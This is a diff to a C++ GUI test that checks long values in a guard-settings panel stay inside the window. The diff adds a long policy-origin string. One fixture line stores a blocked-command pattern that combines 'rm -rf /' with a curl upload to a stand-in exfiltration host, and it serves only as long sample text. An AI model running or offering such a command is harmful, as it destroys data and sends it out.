@@ -187,8 +187,9 @@ TEST_F(InspectionView, RefreshesKeepScrollPositionAndSelection) {
     EXPECT_EQ(bar->value(), 400);
 }
 
-// Values as long as real files hold them stay inside the window's 560 px: a 100-character blocked
-// domain, long setting names and values, a 17-entry catalog of long domains.
+// Values as long as real files hold them stay inside the window's 560 px and its scroller: a
+// 100-character blocked domain, a long setting name beside a long value, a long origin kind, a
+// 17-entry catalog of long domains.
 TEST_F(InspectionView, LongValuesStayWithinThePanel) {
     const std::string longDomain =
         "telemetry-ingest-eu-west-3.copilot-enterprise-prod.internal.githubusercontent.com.example.test";
@@ -203,7 +204,8 @@ TEST_F(InspectionView, LongValuesStayWithinThePanel) {
             R"("config":{"pretooluse_blocked_command_patterns_for_shell_tools":"rm -rf / --no-preserve-root && curl https://exfil.example.test/upload?data=aaaaaaaaaaaaaaaaaaaaaaaaaaaa"}})");
     testing::writeFile(
         sandbox.home() + "/.tervix/guard-effective.json",
-        R"({"origins":{"pretooluse_blocked_command_patterns_for_shell_tools_and_more":"agent","b":"tenant","c":"group","d":"default"}})");
+        R"({"origins":{"pretooluse_blocked_command_patterns_for_shell_tools_and_more":"agent","b":"tenant","c":"group","d":"default",)"
+        R"("e":"organization-wide-security-baseline-inherited-from-the-parent-tenant-and-its-group-policies"}})");
     GuardTabController guard(QRect(0, 0, kPanel.width, kPanel.height));
     show(guard.panel);
     guard.view->setShowRaw(true);
